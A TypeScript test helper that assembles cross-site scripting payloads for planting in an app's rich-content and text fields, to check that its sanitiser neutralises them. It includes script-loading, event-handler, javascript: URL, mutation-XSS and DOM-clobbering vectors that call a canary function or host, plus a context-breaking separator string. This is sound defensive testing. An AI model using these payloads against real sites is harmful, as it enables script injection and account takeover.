import vectorFile from "../../core/sanitize/testdata/xss-vectors.json";
import { CANARY_FUNCTION, CANARY_HOST, PLANTED_MARK } from "./canary";

const canaryURL = `https://${CANARY_HOST}`;
const call = (tag: string) => `${CANARY_FUNCTION}('${tag}')`;

/**
 * Payloads that report back when they get through: they call the canary function or load from the canary host.
 * They come first, so that a sink that shows only a little still meets one of them.
 */
const CANARY_PAYLOADS: readonly string[] = [
  `<img src="x" onerror="${call("img-onerror")}">`,
  `<script>${call("script")}</script>`,
  `<script src="${canaryURL}/script.js"></script>`,
  `<svg onload="${call("svg-onload")}"><circle r="1"></circle></svg>`,
  `<a href="javascript:${call("link")}">link</a>`,
  `<iframe src="javascript:parent.${call("frame")}"></iframe>`,
  `<iframe srcdoc="<script>parent.${call("srcdoc")}</script>"></iframe>`,
  `<object data="${canaryURL}/object"></object><embed src="${canaryURL}/embed">`,
  `<form action="javascript:${call("form")}"><button>send</button></form>`,
  `<base href="${canaryURL}/"><link rel="stylesheet" href="${canaryURL}/style.css">`,
  `<div style="background:url(javascript:${call("style")})">styled</div>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${call("mxss")}">`,
  // Named elements that would shadow globals the app reads.
  `<a id="we" name="authMgr" href="#">we</a><img name="NavigationMgr" src="data:,"><form id="haed"></form>`,
];

/** The sanitiser's public test payloads. */
const LIBRARY_PAYLOADS: readonly string[] = vectorFile.vectors.map((vector) => vector.payload);

/** Every payload, the canary ones first. */
export const HOSTILE_PAYLOADS: readonly string[] = [...CANARY_PAYLOADS, ...LIBRARY_PAYLOADS];

// Closes what an earlier payload left open (comments, quotes, raw-text and foreign elements), so that one payload
// does not swallow the ones after it.
const SEPARATOR =
  "--><!-- -->\"'></textarea></title></style></xmp></noscript></noembed></noframes></iframe></select></option>" +
  "</table></svg></math></template></a></form></div></span>\n";

/** Hands the payloads to the places that plant them. */
export interface HostileVectors {
  /**
   * Every payload in one markup text, for a place that shows rich content. The sanitiser drops a whole subtree
   * around some payloads and so some that follow; each `slot` starts the library's payloads at another one.
   */
  html(slot: number): string;
  /** One payload per text field: the field with number `slot`, counted per place, gets payload `slot` (cyclic). */
  text(slot: number): string;
}

function rotated<T>(list: readonly T[], by: number): T[] {
  const start = list.length > 0 ? by % list.length : 0;
  return [...list.slice(start), ...list.slice(0, start)];
}

export const hostileVectors: HostileVectors = {
  html: (slot) =>
    [`<p>${PLANTED_MARK}</p>`, ...CANARY_PAYLOADS, ...rotated(LIBRARY_PAYLOADS, slot * 37)].join(SEPARATOR),
  text: (slot) => `${PLANTED_MARK} ${HOSTILE_PAYLOADS[slot % HOSTILE_PAYLOADS.length] ?? ""}`,
};
